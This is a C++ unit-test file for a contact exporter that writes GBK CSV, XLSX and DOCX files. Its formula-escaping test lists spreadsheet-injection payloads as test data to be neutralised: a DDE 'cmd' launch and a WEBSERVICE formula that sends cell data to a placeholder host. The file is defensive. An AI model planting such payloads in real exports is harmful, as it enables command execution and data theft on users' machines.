/*
 * Checks the contact exports. ContactsToCsv turns rows into GBK CSV text: an unquoted caption row,
 * then ten quoted cells per row. In each cell, quotes are doubled, commas deleted, half characters
 * dropped and control characters replaced, and an apostrophe leads any cell that would start a
 * formula. An optional sources list adds a last column. WriteContactsCsv, WriteContactsXlsx and
 * WriteContactsDocx write files and return a FileResult whose error names the path when writing
 * fails. DumpOfficeFile reads the office files back through a Python script, and the tests compare
 * its output for the shared kLayout and kRows.
 */
#include "lists/contact_export.h"

#include <gtest/gtest.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdio>
#include <sstream>

#include "common/codepage.h"
#include "tests/support/fixtures.h"

namespace sarvex {
namespace {

// Fields are set from index 0 in the order given; the rest are left as the record has them, which
// the CSV shows as empty cells.
ContactRecord Row(std::initializer_list<std::string> fields) {
  ContactRecord r;
  int i = 0;
  for (const auto& f : fields) r.Field(i++) = f;
  return r;
}

// Counts only the entries directly inside dir, so a leftover temporary file or folder would raise
// the count.
std::size_t FilesIn(const std::filesystem::path& dir) {
  return static_cast<std::size_t>(std::distance(std::filesystem::directory_iterator(dir),
                                                std::filesystem::directory_iterator()));
}

// A failed read is reported as a test failure naming the path, and an empty string is returned so
// the test goes on.
std::string FileBytes(const std::filesystem::path& path) {
  std::string bytes;
  EXPECT_TRUE(ReadWholeFile(path, bytes)) << path;
  return bytes;
}

TEST(ContactsToCsv, HeaderUnquotedCellsQuotedCommasDeleted) {
  // The first row loses its commas (甲,乙 becomes 甲乙, 010-1,234 becomes 010-1234) and has its quote
  // doubled; a row given one field still gets ten cells.
  const std::vector<ContactRecord> rows = {
      Row({Gbk("甲,乙"), "a\"b", "010-1,234"}), Row({"X"}),
      Row({"", "", "12\xB9"}),  // ends in half a character
  };
  const std::string expected =
      Gbk("公司名称,联系人,电话,手机,传真,地址,邮政编码,电子邮件,公司主页,负责人\r\n") + "\"" +
      Gbk("甲乙") + "\",\"a\"\"b\",\"010-1234\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n" +
      "\"X\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n" +
      "\"\",\"\",\"12\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n";
  // The caption row is written as given, unquoted, and each row follows with ten quoted cells and
  // a CRLF.
  EXPECT_EQ(ContactsToCsv(ContactColumnCaptionsGbk(), rows), expected);
  // With no rows the result is the caption row alone, here two captions joined by a comma.
  EXPECT_EQ(ContactsToCsv({"a", "b"}, {}), "a,b\r\n");
}

// What a spreadsheet would evaluate or split is written as plain text; telephone
// numbers stay as they are. Half a character of invalid GBK is dropped wherever
// it stands: a reader that pairs a lead byte with the next byte would otherwise
// swallow the quote, comma or line break after it; whole characters stay,
// whatever their second byte.
TEST(ContactsToCsv, FormulaStartsAreTextAndQuotesAreDoubled) {
  struct Case {
    std::string field;
    std::string cell;
  };
  // A cell starting with =, @, tab, CR, - or + gets an apostrophe inside its quotes, but
  // telephone-like fields such as "+86 571-1234567" or "-(0571) 1234.567/8" stay as they are.
  // "+86,571" loses its comma and stays unprefixed. A lead byte before 0x7F is dropped, while
  // whole two-byte characters are kept.
  const std::vector<Case> cases = {
      {"=1+2*3", "\"'=1+2*3\""},
      {"=WEBSERVICE(\"http://x/\"&B2)", "\"'=WEBSERVICE(\"\"http://x/\"\"&B2)\""},
      {"@SUM(A1)", "\"'@SUM(A1)\""},
      {"\tx", "\"'\tx\""},
      {"\rx", "\"'\rx\""},
      {"-2+3+cmd|' /C calc'!A0", "\"'-2+3+cmd|' /C calc'!A0\""},
      {"+A1", "\"'+A1\""},
      {"www.abc.com\"", "\"www.abc.com\"\"\""},
      {"+86 571-1234567", "\"+86 571-1234567\""},
      {"-(0571) 1234.567/8", "\"-(0571) 1234.567/8\""},
      {"+86,571", "\"+86571\""},
      {"0571-1234567", "\"0571-1234567\""},
      {"a=b", "\"a=b\""},
      {"", "\"\""},
      {"a\xA3\"b", "\"a\"\"b\""},
      {"\xA3,\"", "\"\"\"\""},    // the deleted comma leaves the lead byte before the quote
      {"\xB9\r\n", "\"'\r\n\""},  // dropped before the formula check: CR starts the cell
      {"\x81\x7F", "\"\x7F\""},
      {"\x81\x40\xFE\xFE", "\"\x81\x40\xFE\xFE\""},
      {"\xA3\xA3\"", "\"\xA3\xA3\"\"\""},
  };
  for (const Case& c : cases) {
    // Each field goes into the third column, so the row is two empty cells, the case's cell, then
    // seven empty cells.
    const std::string csv = ContactsToCsv({"h"}, {Row({"", "", c.field})});
    EXPECT_EQ(csv, "h\r\n\"\",\"\"," + c.cell + ",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n")
        << c.field;
  }
}

// A page's control characters (NUL, ESC, ...) stop spreadsheet programs and CSV
// readers: each is a space. Tab, CR and LF stay, in every column.
TEST(ContactsToCsv, ControlCharactersBecomeSpaces) {
  struct Case {
    std::string field;
    std::string cell;
  };
  // NUL, ESC and the other bytes below 0x20 other than tab, CR and LF become spaces. 0x7F is kept.
  // The space that replaces a leading NUL means "=1+2" no longer starts the cell, so it gets no
  // apostrophe.
  const std::vector<Case> cases = {
      {std::string("a\0b", 3), "\"a b\""},
      {"\x1b[31mred\x1b[0m", "\" [31mred [0m\""},
      {"\x01\x07\x08\x0b\x0c\x1f", "\"      \""},
      {"\x7f", "\"\x7f\""},
      {"a\tb\r\nc", "\"a\tb\r\nc\""},
      {std::string("\0=1+2", 5), "\" =1+2\""},  // a space first: no formula
      {Gbk("杭州\x1b公司"), "\"" + Gbk("杭州 公司") + "\""},
  };
  for (const Case& c : cases) {
    // The same text is passed as the row's source, so the first and the last column show the same
    // treatment.
    const std::vector<std::string> sources = {c.field};
    const std::string csv = ContactsToCsv({"h"}, {Row({c.field})}, &sources);
    // The source caption follows the given captions, and each source cell follows the row's ten
    // cells.
    EXPECT_EQ(csv, "h," + Gbk("来源") + "\r\n" + c.cell +
                       ",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"," + c.cell + "\r\n")
        << c.cell;
  }
}

// The source column comes last, keeps an address's commas and is escaped like
// any other cell; without sources the file is as before.
TEST(ContactsToCsv, SourceColumnLastWithAddressesWhole) {
  const std::vector<ContactRecord> rows = {Row({"a,b"}), Row({"c"})};
  // The first source keeps its comma though field commas are deleted; the second starts with = and
  // so gets an apostrophe, with its quote doubled.
  const std::vector<std::string> sources = {Gbk("引擎2 百度 | http://x/?a=1,2"), "=cmd\"x"};
  const std::string tail = ",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"";
  EXPECT_EQ(ContactsToCsv({"h"}, rows, &sources), "h," + Gbk("来源") + "\r\n\"ab\"" + tail + ",\"" +
                                                      Gbk("引擎2 百度 | http://x/?a=1,2") +
                                                      "\"\r\n\"c\"" + tail + ",\"'=cmd\"\"x\"\r\n");
  const std::vector<std::string> tooFew = {"x"};
  // Fewer sources than rows throws std::invalid_argument.
  EXPECT_THROW(ContactsToCsv({"h"}, rows, &tooFew), std::invalid_argument);
}

TEST(ContactExport, FileIsReplacedWhole) {
  test::ScratchDir dir;
  const auto file = dir / std::string(kCsvExportFileName);
  ASSERT_TRUE(WriteFileAtomic(file, "old content"));
  ASSERT_TRUE(WriteContactsCsv(file, {"h"}, {Row({"v"})}));
  // The old content is gone, not appended to.
  EXPECT_EQ(FileBytes(file), "h\r\n\"v\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n");
  // Only the exported file is left in the folder, with no temporary file beside it.
  EXPECT_EQ(FilesIn(dir.path()), 1u);
}

// Every export into a folder that does not exist, or over a folder, fails with
// the path in its reason and leaves nothing behind.
TEST(ContactExport, UnwritablePathIsReportedAndNothingIsLeft) {
  test::ScratchDir dir;
  std::filesystem::create_directories(dir / "taken" / "inside");
  // Captions, no column widths, an empty font name and size 9; the writers fail on the path alone.
  const ContactTableLayout layout{ContactColumnCaptionsGbk(), {}, "", 9};
  const std::vector<ContactRecord> rows = {Row({"a"})};
  // cut receives the XLSX writer's count of shortened fields; its value is not checked here.
  std::size_t cut = 0;
  // One path whose parent folder does not exist and one that is an existing folder; all three
  // writers are tried on each.
  for (const auto& path : {dir / "missing" / "out.file", dir / "taken"}) {
    for (const FileResult& r :
         {WriteContactsCsv(path, layout.captions, rows), WriteContactsXlsx(path, layout, rows, cut),
          WriteContactsDocx(path, layout, rows)}) {
      EXPECT_FALSE(r.ok);
      EXPECT_NE(r.error.find(path.string()), std::string::npos) << r.error;
    }
  }
  // Only "taken" is left: the missing folder was not created and nothing was written beside either
  // path.
  EXPECT_EQ(FilesIn(dir.path()), 1u);
  // The folder the export was aimed at keeps its contents.
  EXPECT_TRUE(std::filesystem::is_directory(dir / "taken" / "inside"));
}

// What /usr/bin/python3 reads back from an export with openpyxl or python-docx.
std::string DumpOfficeFile(const std::string& kind, const std::filesystem::path& file) {
  // Without an executable interpreter at this path the check fails with a note and returns empty,
  // so the expected dump cannot match.
  const std::string python = "/usr/bin/python3";
  if (access(python.c_str(), X_OK) != 0) {
    ADD_FAILURE() << "these checks need " << python << " with openpyxl and python-docx";
    return {};
  }
  // The script and file paths are wrapped in single quotes for the shell, and stderr is merged
  // into the output, so a Python error shows in the failure message.
  const std::string command = python + " '" + test::FixturePath("lists_office_dump.py").string() +
                              "' " + kind + " '" + file.string() + "' 2>&1";
  std::FILE* pipe = popen(command.c_str(), "r");
  if (!pipe) {
    ADD_FAILURE() << "cannot run " << command;
    return {};
  }
  std::string out;
  char buffer[4096];
  std::size_t n;
  while ((n = std::fread(buffer, 1, sizeof buffer, pipe)) > 0) out.append(buffer, n);
  const int status = pclose(pipe);
  // A script that did not exit normally with status 0 fails the test and returns empty, with its
  // output attached.
  if (!WIFEXITED(status) || WEXITSTATUS(status) != 0) {
    ADD_FAILURE() << "reading the " << kind << " file back failed (needs " << python
                  << " with openpyxl and python-docx):\n"
                  << out;
    return {};
  }
  return out;
}

// Ten column widths in pixels, a font name and point size 9, shared by the XLSX and DOCX tests.
const ContactTableLayout kLayout{
    ContactColumnCaptionsGbk(), {26, 50, 80, 80, 70, 100, 70, 80, 80, 50}, "WenQuanYi Zen Hei", 9};

// The first row fills all ten columns and includes <, > and & to pass through XML escaping. The
// second row has a tab, eight empty fields, and a last field with a control character and a lone
// lead byte.
const std::vector<ContactRecord> kRows = {
    Row({Gbk("北京甲乙有限公司"), Gbk("张三"), "010-12345678", "13800000000", "",
         Gbk("北京市<一号>"), "100000", "a&b@example.com", "http://x.example/", Gbk("李四")}),
    Row({"Tab\there", "", "", "", "", "", "", "", "", "\x01\x81"}),
};

TEST(WriteContactsXlsx, CellsWidthsHeightsFontAndHeaderFill) {
  test::ScratchDir dir;
  const auto file = dir / std::string(kXlsxExportFileName);
  // cut starts at 1, so the check below shows that the writer sets it, here to zero since no field
  // is too long.
  std::size_t cut = 1;
  // In the dump the header row is 20 high with a solid C0C0C0 fill, data rows are 16, and empty
  // fields are cells with no value (None, type n) rather than empty text.
  ASSERT_TRUE(WriteContactsXlsx(file, kLayout, kRows, cut));
  EXPECT_EQ(cut, 0u);
  // Widths in characters as stored: 26 pixels make 10 characters, which Excel
  // stores as 10.7109 (with the cell padding); column 11 on has the default width.
  // The control character is a space.
  EXPECT_EQ(DumpOfficeFile("xlsx", file), R"dump(sheets 1
size 3 10
column 1 10.7109 WenQuanYi Zen Hei
column 2 20.0 WenQuanYi Zen Hei
column 3 31.4258 WenQuanYi Zen Hei
column 4 31.4258 WenQuanYi Zen Hei
column 5 27.5703 WenQuanYi Zen Hei
column 6 39.1406 WenQuanYi Zen Hei
column 7 27.5703 WenQuanYi Zen Hei
column 8 31.4258 WenQuanYi Zen Hei
column 9 31.4258 WenQuanYi Zen Hei
column 10 20.0 WenQuanYi Zen Hei
column 11 9.1406 WenQuanYi Zen Hei
row 1 20.0
row 2 16.0
row 3 16.0
A1 '公司名称' s WenQuanYi Zen Hei 9.0 solid FFC0C0C0
B1 '联系人' s WenQuanYi Zen Hei 9.0 solid FFC0C0C0
C1 '电话' s WenQuanYi Zen Hei 9.0 solid FFC0C0C0
D1 '手机' s WenQuanYi Zen Hei 9.0 solid FFC0C0C0
E1 '传真' s WenQuanYi Zen Hei 9.0 solid FFC0C0C0
F1 '地址' s WenQuanYi Zen Hei 9.0 solid FFC0C0C0
G1 '邮政编码' s WenQuanYi Zen Hei 9.0 solid FFC0C0C0
H1 '电子邮件' s WenQuanYi Zen Hei 9.0 solid FFC0C0C0
I1 '公司主页' s WenQuanYi Zen Hei 9.0 solid FFC0C0C0
J1 '负责人' s WenQuanYi Zen Hei 9.0 solid FFC0C0C0
A2 '北京甲乙有限公司' s WenQuanYi Zen Hei 9.0 None -
B2 '张三' s WenQuanYi Zen Hei 9.0 None -
C2 '010-12345678' s WenQuanYi Zen Hei 9.0 None -
D2 '13800000000' s WenQuanYi Zen Hei 9.0 None -
E2 None n WenQuanYi Zen Hei 9.0 None -
F2 '北京市<一号>' s WenQuanYi Zen Hei 9.0 None -
G2 '100000' s WenQuanYi Zen Hei 9.0 None -
H2 'a&b@example.com' s WenQuanYi Zen Hei 9.0 None -
I2 'http://x.example/' s WenQuanYi Zen Hei 9.0 None -
J2 '李四' s WenQuanYi Zen Hei 9.0 None -
A3 'Tab\there' s WenQuanYi Zen Hei 9.0 None -
B3 None n WenQuanYi Zen Hei 9.0 None -
C3 None n WenQuanYi Zen Hei 9.0 None -
D3 None n WenQuanYi Zen Hei 9.0 None -
E3 None n WenQuanYi Zen Hei 9.0 None -
F3 None n WenQuanYi Zen Hei 9.0 None -
G3 None n WenQuanYi Zen Hei 9.0 None -
H3 None n WenQuanYi Zen Hei 9.0 None -
I3 None n WenQuanYi Zen Hei 9.0 None -
J3 ' �' s WenQuanYi Zen Hei 9.0 None -
)dump");
}

// A field longer than a cell holds is cut on a character boundary and the rest
// of the export goes on.
TEST(WriteContactsXlsx, OverLongFieldsAreCutToTheCellLimit) {
  test::ScratchDir dir;
  const auto file = dir / "long.xlsx";
  auto repeat = [](const char* character, std::size_t times) {
    std::string text;
    for (std::size_t i = 0; i < times; ++i) text += Gbk(character);
    return text;
  };
  // The limit counts characters; the dump shows it as 32767.
  const std::size_t limit = kXlsxCellCharacterLimit;
  // A has one character too many, and so does C with its leading "a", so both are cut; B is
  // exactly at the limit and stays whole, which gives the count of 2.
  const std::vector<ContactRecord> rows = {
      Row({repeat("甲", limit + 1), repeat("乙", limit), "a" + repeat("丙", limit), "ok"}),
      Row({"next"}),
  };
  std::size_t cut = 0;
  const FileResult written = WriteContactsXlsx(file, kLayout, rows, cut);
  // FileResult tests true on success; on failure its error is printed.
  ASSERT_TRUE(written) << written.error;
  EXPECT_EQ(cut, 2u);
  // Each line gives a cell, its length and its last character: A2 and C2 end in a whole 甲 and 丙,
  // so each cut fell on a character boundary, and A3 shows the next row was still written.
  EXPECT_EQ(DumpOfficeFile("xlsx-lengths", file),
            "A2 32767 甲\nB2 32767 乙\nC2 32767 丙\nD2 2 k\nA3 4 t\n");
}

TEST(WriteContactsDocx, TableCellsWidthsFontAndShading) {
  test::ScratchDir dir;
  const auto file = dir / std::string(kDocxExportFileName);
  // Header cells are shaded E0E0E0, every width is the pixel count times 40 (50 pixels make 2000),
  // and an empty field gives a cell with no run, shown as [].
  ASSERT_TRUE(WriteContactsDocx(file, kLayout, kRows));
  // Widths in twentieths of a point: 26 pixels make 52 points, 1040. The control
  // character, which XML cannot hold, is a space.
  EXPECT_EQ(DumpOfficeFile("docx", file), R"dump(tables 1
layout fixed
borders top=single left=single bottom=single right=single insideH=single insideV=single
grid 1040 2000 3200 3200 2800 4000 2800 3200 3200 2000
size 3 10
0 0 '公司名称' 1040dxa E0E0E0 [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
0 1 '联系人' 2000dxa E0E0E0 [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
0 2 '电话' 3200dxa E0E0E0 [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
0 3 '手机' 3200dxa E0E0E0 [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
0 4 '传真' 2800dxa E0E0E0 [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
0 5 '地址' 4000dxa E0E0E0 [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
0 6 '邮政编码' 2800dxa E0E0E0 [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
0 7 '电子邮件' 3200dxa E0E0E0 [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
0 8 '公司主页' 3200dxa E0E0E0 [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
0 9 '负责人' 2000dxa E0E0E0 [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
1 0 '北京甲乙有限公司' 1040dxa - [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
1 1 '张三' 2000dxa - [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
1 2 '010-12345678' 3200dxa - [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
1 3 '13800000000' 3200dxa - [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
1 4 '' 2800dxa - []
1 5 '北京市<一号>' 4000dxa - [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
1 6 '100000' 2800dxa - [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
1 7 'a&b@example.com' 3200dxa - [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
1 8 'http://x.example/' 3200dxa - [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
1 9 '李四' 2000dxa - [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
2 0 'Tab\there' 1040dxa - [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
2 1 '' 2000dxa - []
2 2 '' 3200dxa - []
2 3 '' 3200dxa - []
2 4 '' 2800dxa - []
2 5 '' 4000dxa - []
2 6 '' 2800dxa - []
2 7 '' 3200dxa - []
2 8 '' 3200dxa - []
2 9 ' �' 2000dxa - [('WenQuanYi Zen Hei', 'WenQuanYi Zen Hei', 9.0)]
)dump");
}

TEST(ContactExport, EmptyListGivesTheHeaderRowAlone) {
  test::ScratchDir dir;
  std::size_t cut = 0;
  // With no rows each format holds the caption row alone, 1 row by 10 columns.
  ASSERT_TRUE(WriteContactsXlsx(dir / "e.xlsx", kLayout, {}, cut));
  EXPECT_NE(DumpOfficeFile("xlsx", dir / "e.xlsx").find("\nsize 1 10\n"), std::string::npos);
  ASSERT_TRUE(WriteContactsDocx(dir / "e.docx", kLayout, {}));
  EXPECT_NE(DumpOfficeFile("docx", dir / "e.docx").find("\nsize 1 10\n"), std::string::npos);
}

}  // namespace
}  // namespace sarvex
